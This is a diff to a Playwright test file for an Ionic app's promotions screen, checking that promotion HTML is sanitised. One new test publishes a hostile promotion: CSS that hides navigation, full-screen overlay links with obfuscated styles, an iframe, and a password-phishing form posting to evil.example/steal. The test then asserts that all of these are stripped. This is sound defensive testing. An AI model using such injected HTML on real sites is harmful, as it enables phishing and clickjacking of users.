@@ -1,5 +1,5 @@
 import { type Page } from '@playwright/test';
-import { APP, expect, test } from './support';
+import { APP, APP_ONE_CENTRE, PLATFORM, expect, test } from './support';
 
 const PROMOS_API = '**/api/v1/public/promosapp/**';
 
@@ -132,7 +132,7 @@ test.describe('promotions', () => {
     await expect(screen.locator('ion-card')).toHaveText('No hay promociones disponibles');
   });
 
-  test('promotion HTML keeps its markup and runs no script', async ({ page }) => {
+  test('promotion HTML keeps its markup and runs no script', async ({ page, cspViolations }) => {
     await recordBrowserOpens(page);
     await answerWith(page, [
       {
@@ -164,5 +164,68 @@ test.describe('promotions', () => {
     expect(await opened(page)).toEqual(['https://www.example.com/oferta']);
     expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
     await expect(page.locator('page-promo')).toBeVisible();
+    // Reading the text to clean it already meets the page's policy, which refuses the handler.
+    expect(new Set(cspViolations.splice(0).map((v) => v.split(' at ')[0]))).toEqual(
+      new Set(['script-src-attr refused inline']),
+    );
+  });
+
+  // Published in the one-centre tenant: the tests above expect demo-belleza's list as seeded.
+  test('a promotion cannot restyle the app, cover it with a link or ask for a password', async ({
+    page,
+    request,
+  }) => {
+    const titulo = `Promo hostil ${test.info().testId}-${test.info().repeatEachIndex}`;
+    const cover = 'display:block;width:100vw;height:100vh;background:rgba(255,0,0,.2)';
+    const published = await request.post(`${PLATFORM}/staff/empresas/demo-unico/promociones`, {
+      form: {
+        titulo,
+        fecha: '2031-01-01',
+        detalle:
+          '<style>ion-header, ion-back-button, ion-menu-button { display: none !important; }</style>' +
+          `<a href="https://evil.example/fixed" style="${cover};position:fixed;inset:0;z-index:99999">a</a>` +
+          `<a href="https://evil.example/escaped" style="${cover};pos\\ition:fixed;TOP:0;left:0">b</a>` +
+          '<form action="https://evil.example/steal" method="post"><input type="password" name="clave">' +
+          '<select name="s"><option>1</option></select><textarea name="t"></textarea>' +
+          '<button>Entrar</button></form><iframe src="https://evil.example/"></iframe>' +
+          '<p>Llámanos: <a class="tel" href="sms:600000000">600 000 000</a></p>',
+      },
+    });
+    expect(published.ok()).toBe(true);
+    await recordBrowserOpens(page);
+
+    await page.goto(APP_ONE_CENTRE);
+    await page.locator('page-centro ion-menu-button').click();
+    await page.locator('ion-menu').getByText('Promociones').click();
+    await expect(page.locator('ion-loading')).toHaveCount(0);
+    await page.locator('page-promos').getByText(titulo).click();
+
+    const promo = page.locator('page-promo');
+    const body = promo.locator('.detalle');
+    await expect(body.locator('a')).toHaveCount(3);
+    await expect(promo.locator('ion-back-button')).toBeVisible();
+    await expect(body.locator('form, input, select, textarea, button, iframe, style')).toHaveCount(
+      0,
+    );
+    await expect(page.locator('input[type="password"]')).toHaveCount(0);
+    for (const link of await body.locator('a').all())
+      await expect(link).toHaveCSS('position', 'static');
+
+    // A tap beside the links opens nothing and keeps the app.
+    const appAddress = page.url();
+    await promo.locator('ion-card-title').click();
+    await body.getByText('600 000 000').click();
+    expect(await opened(page)).toEqual([]);
+    expect(page.url()).toBe(appAddress);
+
+    // The link itself still opens outside.
+    await body.locator('a[href$="/fixed"]').click();
+    expect(await opened(page)).toEqual(['https://evil.example/fixed']);
+    expect(page.url()).toBe(appAddress);
+
+    await promo.locator('ion-back-button').click();
+    await expect(page.locator('page-promo')).toHaveCount(0);
+    await page.locator('page-promos ion-back-button').click();
+    await expect(page.locator('page-centro ion-menu-button')).toBeVisible();
   });
 });
